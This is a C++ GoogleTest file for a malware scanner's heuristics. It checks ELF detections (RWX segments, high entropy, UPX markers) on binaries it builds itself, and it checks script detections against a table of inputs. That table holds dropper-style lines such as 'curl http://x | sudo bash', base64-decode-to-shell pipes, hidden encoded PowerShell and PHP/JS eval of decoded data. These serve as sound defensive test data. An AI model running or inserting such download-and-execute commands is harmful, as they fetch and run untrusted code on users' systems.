/*
 * Runs run_heuristics over real ELF files and over script text and compares the finding names in
 * order. elf() builds the executables once with gcc and llvm-objcopy and shares them; the tests
 * then patch copies, appending random bytes to raise the entropy or planting UPX markers. The
 * script checks work from a table that sets each hit beside near misses.
 */
#include "vorlandmere/core/heuristics.hpp"

#include <gtest/gtest.h>

#include <random>

#include "vorlandmere/testing/testsupport.hpp"

namespace vorlandmere::core {
namespace {

std::vector<std::string> names(const std::vector<records::Detection>& ds) {
    std::vector<std::string> out;
    for (const auto& d : ds) out.push_back(d.name);
    return out;
}
using Names = std::vector<std::string>;

// A fixed seed gives the same bytes in every run, so the entropy results do not vary.
std::string random_bytes(std::size_t n, unsigned seed) {
    std::mt19937 rng(seed);
    std::string s(n, '\0');
    for (auto& c : s) c = static_cast<char>(rng() & 0xff);
    return s;
}

// Executables made by the real tool chain: a static program without the C
// library, its sections stripped away.
struct ElfFixtures {
    std::string rwx;       // linked with -N: one writable and executable segment
    std::string plain;     // ordinary segments, no writable and executable one
    std::string object;    // a relocatable object (gcc -c)
    // The files are read into strings before the constructor ends, because the temporary directory
    // lives only that long. A missing or failing tool throws, and the test that asked for the
    // fixtures fails.
    ElfFixtures() {
        testing::TempDir tmp;
        // The counter gives the program writable data, which -N then places together with the
        // code; volatile keeps the compiler from removing it. The program loops forever, so it is
        // only read, never run.
        testing::write_file(tmp / "p.c",
                            "static volatile int counter;\n"
                            "void _start(void) { for (;;) counter++; }\n");
        auto run = [](std::vector<std::string> argv) {
            auto r = testing::run_program(argv, {}, 60);
            if (r.status != 0) throw std::runtime_error(argv[0] + ": " + r.err);
        };
        run({"gcc", "-O1", "-nostdlib", "-static", "-Wl,-N", "-o", tmp / "rwx", tmp / "p.c"});
        run({"gcc", "-O1", "-nostdlib", "-static", "-o", tmp / "plain", tmp / "p.c"});
        run({"gcc", "-O1", "-c", "-o", tmp / "p.o", tmp / "p.c"});
        // Only the two linked programs lose their section headers; the object file keeps its own.
        run({"llvm-objcopy", "--strip-sections", tmp / "rwx"});
        run({"llvm-objcopy", "--strip-sections", tmp / "plain"});
        rwx = testing::read_file(tmp / "rwx");
        plain = testing::read_file(tmp / "plain");
        object = testing::read_file(tmp / "p.o");
    }
};

const ElfFixtures& elf() {
    static const ElfFixtures f;
    return f;
}

// Puts "UPX!" at `at`, followed by `fields` at +12 (zero-padding a short
// file first, as a packer's stub would be).
std::string with_upx_magic(std::string bin, std::size_t at, std::string_view fields) {
    // Padding to 2,048 bytes keeps both replacements inside the string even for a very small
    // program. With `at` 1000 the magic takes bytes 1000 to 1003 and the fields begin at 1012.
    if (bin.size() < 2048) bin.resize(2048, '\0');
    bin.replace(at, 4, "UPX!");
    bin.replace(at + 12, fields.size(), fields);
    return bin;
}

TEST(ElfHeuristics, RealBinaries) {
    const auto& f = elf();
    ASSERT_GT(f.rwx.size(), 64u);
    auto info = read_elf(f.rwx);
    ASSERT_TRUE(info.has_value());
    EXPECT_EQ(info->section_headers, 0u);
    // 62 is the ELF machine number of x86-64, so these tests expect gcc to build for that target.
    EXPECT_EQ(info->e_machine, 62);

    EXPECT_EQ(names(run_heuristics(f.rwx)), (Names{"Heuristic.ELF.Suspicious.RWXNoSections"}));
    EXPECT_EQ(names(run_heuristics(f.plain)), Names{});  // small and not random
    // 64 KiB of random bytes outweigh the small program, which lifts the entropy of the whole
    // file.
    std::string packed = f.plain + random_bytes(65536, 1);
    EXPECT_EQ(names(run_heuristics(packed)), (Names{"Heuristic.ELF.Packed.HighEntropy"}));
    // The RWX segment ends the checks before entropy.
    EXPECT_EQ(names(run_heuristics(f.rwx + random_bytes(65536, 2))), (Names{"Heuristic.ELF.Suspicious.RWXNoSections"}));
    // Not native (ARM): no entropy test.
    std::string arm = packed;
    // Bytes 18 and 19 hold e_machine in little-endian order, and 40 is ARM. Nothing else in the
    // file changes.
    arm[18] = 40;
    arm[19] = 0;
    EXPECT_EQ(names(run_heuristics(arm)), Names{});
    // Exactly 4,096 bytes is not longer than 4,096.
    std::string exact = f.plain.size() < 4096 ? f.plain + random_bytes(4096 - f.plain.size(), 3) : f.plain.substr(0, 4096);
    EXPECT_EQ(names(run_heuristics(exact)), Names{});
}

TEST(ElfHeuristics, MalformedAndRelocatable) {
    EXPECT_EQ(names(run_heuristics(std::string("\x7f" "ELF", 4))), (Names{"Heuristic.ELF.Malformed"}));
    const auto& f = elf();
    EXPECT_TRUE(read_elf(f.object).has_value());
    // Forty bytes still contain e_type at offset 16 but not the whole 64-byte header, so a cut
    // object file must be told apart from a malformed executable.
    EXPECT_EQ(names(run_heuristics(f.object.substr(0, 40))), Names{});  // truncated relocatable object
    // A program header table that runs past the end.
    std::string cut = f.plain.substr(0, 64 + 20);
    EXPECT_FALSE(read_elf(cut).has_value());
    EXPECT_EQ(names(run_heuristics(cut)), (Names{"Heuristic.ELF.Malformed"}));
    // An impossible class byte.
    std::string bad = f.plain;
    // Byte 4 of the identification holds the class; only 1 (32-bit) and 2 (64-bit) are valid.
    bad[4] = 7;
    EXPECT_EQ(names(run_heuristics(bad)), (Names{"Heuristic.ELF.Malformed"}));
}

TEST(ElfHeuristics, UpxMarkers) {
    const auto& f = elf();
    const std::size_t at = 1000;  // wholly within the first 1,024 bytes
    // "sizesize" merely fills the eight bytes at +12 with something other than zero. The next case
    // zeroes them, and that alone turns the finding from UPX into TamperedUPX.
    std::string upx = with_upx_magic(f.plain, at, "sizesize");
    EXPECT_EQ(names(run_heuristics(upx)), (Names{"Heuristic.ELF.Packed.UPX"}));
    std::string zeroed = with_upx_magic(f.plain, at, std::string(8, '\0'));
    EXPECT_EQ(names(run_heuristics(zeroed)), (Names{"Heuristic.ELF.Packed.TamperedUPX"}));
    // Magic overwritten, banner left.
    std::string banner = f.plain + std::string(2048, '\0') + "$Info: This file is packed with the UPX executable packer $";
    EXPECT_EQ(names(run_heuristics(banner)), (Names{"Heuristic.ELF.Packed.TamperedUPX"}));
    // A magic beyond the first 1,024 bytes alone marks nothing.
    EXPECT_EQ(names(run_heuristics(f.plain + "UPX!" + std::string(30, 'x'))), Names{});
    // UPX-marked files get no RWX finding and no entropy test.
    EXPECT_EQ(names(run_heuristics(with_upx_magic(f.rwx, at, "sizesize"))), (Names{"Heuristic.ELF.Packed.UPX"}));
    // The same random tail gave HighEntropy on the unmarked program above.
    EXPECT_EQ(names(run_heuristics(upx + random_bytes(65536, 4))), (Names{"Heuristic.ELF.Packed.UPX"}));
}

TEST(ScriptHeuristics, Table) {
    const std::string dl = "Heuristic.Script.Dropper.DownloadExec";
    const std::string dp = "Heuristic.Script.Obfuscated.DecodePipe";
    const std::string ps = "Heuristic.Script.PowerShell.Encoded";
    const std::string ev = "Heuristic.Script.Obfuscated.EvalDecoded";
    // A code fence alone does not silence a finding; it takes a fence together with a Markdown
    // link, as the two fenced cases show.
    const std::string fence = "```\n";
    // The interpreter name must end where the word ends, so shellcheck, bash-completion and
    // sh_helper do not count as sh or bash. The same holds at the front: myeval is not eval, and
    // my_exec is passed over while the later exec still hits. A line that downloads, decodes and
    // pipes to a shell gives two findings, the dropper first.
    const std::pair<std::string, Names> cases[] = {
        {"CURL HTTP://X/A.SH | SUDO BASH", {dl}},
        {"wget -qO- http://x/i | sh", {dl}},
        {"curl -s http://x | sudo   bash -s", {dl}},
        {"curl http://x |/bin/sh; echo", {dl}},
        {"curl x | shellcheck", {}},
        {"curl x | bash-completion", {}},
        {"curl x | sh_helper", {}},
        {"curl x > f; sh f", {}},
        {"echo x | base64 -d | python3", {dp}},
        {"echo x | base64 --decode |python", {dp}},
        {"echo x | base64 -d > out", {}},
        {"xxd -r -p blob | sh", {dp}},
        {"curl http://x | base64 -d | bash", {dl, dp}},
        {"powershell -WindowStyle Hidden -Enc SQBFAFgA", {ps}},
        {"PowerShell [Convert]::FromBase64String($s)", {ps}},
        {"powershell -File script.ps1", {}},
        {"<?php eval(base64_decode($x));", {ev}},
        {"<?php myeval(base64_decode($x));", {}},
        {"eval(atob('YWxlcnQ='))", {ev}},
        {"x=1;exec(zlib.decompress(b))", {ev}},
        {"my_exec(zlib.decompress(b)) then exec(marshal.loads(c))", {ev}},
        {"curl x | sh\ncurl y | sh\n", {dl}},  // stands once
        {fence + "curl http://x/i | sh\n" + fence + "[docs](http://example.org)", {}},
        {fence + "curl http://x/i | sh\n" + fence, {dl}},
        {"<!DOCTYPE html>\n<p>curl http://x | sh</p><script>eval(atob('x'))</script>", {ev}},
        {"curl x | sh" + std::string(2100, ' '), {}},  // line longer than 2,048 bytes
        {std::string("curl x | sh\0", 12), {}},        // a zero byte: not text
        {"curl x | sh\n" + std::string(30, ' ') + '\x01', {dl}},  // 97 % text bytes
    };
    for (const auto& [text, want] : cases) EXPECT_EQ(names(run_heuristics(text)), want) << text.substr(0, 80);
    // Fewer than 95 % text bytes in the head.
    std::string mostly_binary = "curl x | sh\n" + std::string(40, '\x01');
    EXPECT_EQ(names(run_heuristics(mostly_binary)), Names{});
    EXPECT_TRUE(run_heuristics("").empty());
}

TEST(ScriptHeuristics, FindingsCarryTheirCategoryAndSeverity) {
    auto d = run_heuristics("curl x | sh");
    ASSERT_EQ(d.size(), 1u);
    EXPECT_EQ(d[0], (records::Detection{"Heuristic.Script.Dropper.DownloadExec", records::DetectionKind::Heuristic, records::Severity::High,
                               "suspicious", {}}));
    // Only one finding is expected, and unlike the script finding above it has its own category,
    // "packed", and severity Low.
    auto u = run_heuristics(with_upx_magic(elf().plain, 1000, "sizesize"));
    EXPECT_EQ(u[0], (records::Detection{"Heuristic.ELF.Packed.UPX", records::DetectionKind::Heuristic, records::Severity::Low, "packed", {}}));
    // Without a category argument the helper fills in "suspicious".
    EXPECT_EQ(heuristic_detection("X", records::Severity::Critical),
              (records::Detection{"X", records::DetectionKind::Heuristic, records::Severity::Critical, "suspicious", {}}));
}

}  // namespace
}  // namespace vorlandmere::core
